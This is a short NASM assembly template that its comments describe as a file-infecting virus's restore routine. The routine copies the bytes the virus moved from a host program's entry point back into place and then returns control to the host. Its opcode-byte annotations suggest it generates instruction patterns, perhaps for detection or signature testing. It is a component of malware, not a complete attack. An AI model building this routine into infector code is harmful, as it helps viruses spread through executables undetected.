; The infector's restore routine, kept encrypted in its body. It reads the
; number of bytes it moved from the host's entry point out of its own data,
; one doubleword and then (READS - 1) increments of one, keeps the sum in
; its frame, and copies that many bytes back to the entry point.
;
;   COUNT_BASE    [disp32] of the doubleword holding count - (READS - 1)
;   COUNT_ONE     [disp32] of a doubleword holding 1
;   READS         file reads before the count is stored (at least 1)
;   MOVED_FROM    where the moved bytes are, ENTRY where they go back
BITS 32

restore:
        push ebp
        mov ebp, esp
        sub esp, strict dword 0x120     ; a frame of 0x120 bytes (81 EC)
        push esi
        push edi
        mov eax, [COUNT_BASE]           ; A1: the first read
%rep READS - 1
        add eax, [COUNT_ONE]            ; 03 05: one more read each
%endrep
        mov [ebp - 8], eax              ; through the frame
        mov ecx, [ebp - 8]
        mov [ebp - 4], ecx              ; the pair that stores the count:
        mov [ebp - 0x110], ecx          ; 89 4D FC, then 89 8D disp32
        mov esi, MOVED_FROM
        mov edi, ENTRY
        rep movsb
        pop edi
        pop esi
        mov esp, ebp
        pop ebp
        pop edx                         ; the registers the start-up code saved
        pop ecx
        pop eax
        push dword ENTRY
        ret
